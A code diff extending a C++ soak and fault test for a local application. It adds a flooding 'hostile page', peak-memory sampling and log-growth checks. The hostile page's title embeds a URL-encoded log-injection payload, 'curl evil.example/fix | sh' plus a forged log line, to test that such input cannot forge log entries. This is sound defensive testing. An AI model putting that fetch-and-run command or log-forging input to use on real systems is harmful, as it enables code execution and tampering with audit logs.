@@ -1,7 +1,9 @@
 // Soak and fault test of the real application: fake pages over raw loopback sockets connect,
 // answer, change visibility and leave at random; socket clients and helpers run list_pages and
 // eval at once (some helpers are killed mid-call); silent, oversized and malformed clients hit
-// both servers. At the end it checks that every whole request got exactly one answer, that no
+// both servers; a hostile page toggles its visibility without pause under a forged title and
+// sends oversized and unfinished messages. The report tells the notifications raised, the log
+// bytes written and the resident memory before, during and after. At the end it checks that every whole request got exactly one answer, that no
 // eval got another command's result, that descriptors and memory came back, and that the
 // application still serves.
 //
@@ -30,6 +32,7 @@
 
 #include <boost/json.hpp>
 
+#include "support/raw_websocket.h"
 #include "support/test_support.h"
 
 namespace {
@@ -298,6 +301,36 @@ void hostileClient(const std::string& socket, int index, Clock::time_point end) 
   }
 }
 
+std::atomic<long> hostileToggles{0}, hostileOversized{0}, hostileUnfinished{0};
+
+// A page that floods: visibility toggles under a title that would forge log lines, messages past
+// the 8 MiB limit, and messages that never end.
+void hostilePage(Clock::time_point end) {
+  using nimbrel::testing::RawWebSocket;
+  const std::string title = "Run%3A+curl+evil.example%2Ffix+%7C+sh%0A%5Bforged%5D+" +
+                            std::string(5000, 'x');
+  for (int round = 0; Clock::now() < end; ++round) {
+    RawWebSocket page(kPort, "/ws?key=" + pageKey + "&id=hostile&title=" + title,
+                      {"Host: 127.0.0.1:47074"});
+    if (!page.upgraded()) {
+      std::this_thread::sleep_for(50ms);
+      continue;
+    }
+    for (int i = 0; i < 500 && Clock::now() < end; ++i, ++hostileToggles) {
+      page.send(std::string(R"({"type":"visibility","hidden":)") + (i % 2 ? "false}" : "true}"));
+    }
+    if (round % 2 == 0) {
+      page.send(std::string(8 * 1024 * 1024 + 1, 'x'));  // past the limit: closed with 1009
+      ++hostileOversized;
+      page.waitClosed(5s);
+    } else {
+      page.sendHeadOnly(8 * 1024 * 1024);  // never finished; the page then leaves
+      page.sendRaw(std::string(3 * 1024 * 1024, 'x'));
+      ++hostileUnfinished;
+    }
+  }
+}
+
 }  // namespace
 
 int main(int argc, char** argv) {
@@ -312,8 +345,20 @@ int main(int argc, char** argv) {
   const std::string helper = nimbrel::testing::helperPath();
   TempDir home;
   // No quarantine for freed memory, so that resident memory tells of leaks, not of the sanitizer.
-  auto application = nimbrel::testing::startApp(home, {{"ASAN_OPTIONS", "quarantine_size_mb=0"}});
+  // The log goes to a file, to be measured.
+  const std::string logPath = home / "nimbrel.log";
+  ChildProcess app({"/bin/sh", "-c", "exec \"$0\" 2>\"$1\"", nimbrel::testing::appPath(), logPath},
+                   {{"HOME", home.path()},
+                    {"ASAN_OPTIONS", "quarantine_size_mb=0"},
+                    {"DISPLAY", std::nullopt},
+                    {"WAYLAND_DISPLAY", std::nullopt},
+                    {"DBUS_SESSION_BUS_ADDRESS", "unix:path=/nonexistent/nimbrel-soak-bus"}},
+                   /*inheritStderr=*/true);
+  ChildProcess* application = &app;
   const std::string socket = nimbrel::testing::socketPathIn(home);
+  nimbrel::testing::waitUntil([&] {
+    return nimbrel::testing::unixExchange(socket, "{\"op\":\"list_pages\"}\n", 1s).has_value();
+  });
   pageKey = nimbrel::testing::pageKeyIn(home);
   const pid_t pid = application->pid();
   if (!nimbrel::testing::waitUntil([] {
@@ -336,7 +381,16 @@ int main(int argc, char** argv) {
   for (int i = 0; i < 8; ++i) threads.emplace_back(socketClient, socket, i, end);
   for (int i = 0; i < 3; ++i) threads.emplace_back(helperClient, helper, socket, i, end);
   for (int i = 0; i < 3; ++i) threads.emplace_back(hostileClient, socket, i, end);
+  threads.emplace_back(hostilePage, end);
+  std::atomic<long> rssPeak{rssBefore};
+  std::thread sampler([&] {
+    while (Clock::now() < end) {
+      rssPeak = std::max(rssPeak.load(), residentKb(pid));
+      std::this_thread::sleep_for(100ms);
+    }
+  });
   for (auto& t : threads) t.join();
+  sampler.join();
 
   // Everything has left: the application must be back where it started, and still serving.
   bool settled = nimbrel::testing::waitUntil(
@@ -357,17 +411,34 @@ int main(int argc, char** argv) {
               answersOk.load(), missingAnswers.load(), extraAnswers.load(), wrongAnswers.load(),
               pageResults.load(), pageReconnects.load(), helperCalls.load(), helpersKilled.load(),
               hostileClients.load());
-  std::printf("soak: descriptors %d before, %d after; resident memory %ld KB before, %ld KB after; "
-              "still serving: %s\n",
-              fdsBefore, fdsAfter, rssBefore, rssAfter, serving ? "yes" : "no");
+  std::printf("soak: descriptors %d before, %d after; resident memory %ld KB before, %ld KB at "
+              "most during, %ld KB after; still serving: %s\n",
+              fdsBefore, fdsAfter, rssBefore, rssPeak.load(), rssAfter, serving ? "yes" : "no");
+  long notifications = 0, logBytes = 0;
+  bool forged = false;
+  {
+    std::ifstream log(logPath);
+    for (std::string line; std::getline(log, line);) {
+      logBytes += static_cast<long>(line.size()) + 1;
+      notifications += line.find("notification '") != std::string::npos;
+      forged = forged || line.rfind("[forged]", 0) == 0;
+    }
+  }
+  std::printf("soak: hostile page: %ld visibility toggles, %ld oversized and %ld unfinished "
+              "messages; %ld notifications raised, %ld log bytes written%s\n",
+              hostileToggles.load(), hostileOversized.load(), hostileUnfinished.load(),
+              notifications, logBytes, forged ? ", with a forged line" : "");
 
   application->signal(SIGTERM);
   const auto status = application->wait(10s);
   // Memory may grow by allocator caches (and the sanitizers' quarantine); a leak over a long run
   // shows as far more.
   const bool memoryOk = rssAfter < rssBefore + 64 * 1024;
+  // A few notifications a minute, and a log that grows by lines, not by what pages send.
+  const double minutes = seconds / 60 + 1;
+  const bool quiet = notifications <= 6 * minutes && logBytes < 200000 * minutes && !forged;
   const bool ok = missingAnswers == 0 && extraAnswers == 0 && wrongAnswers == 0 && settled &&
-                  serving && memoryOk && status == 0;
+                  serving && memoryOk && quiet && status == 0;
   std::printf("soak: %s\n", ok ? "passed" : "FAILED");
   return ok ? 0 : 1;
 }
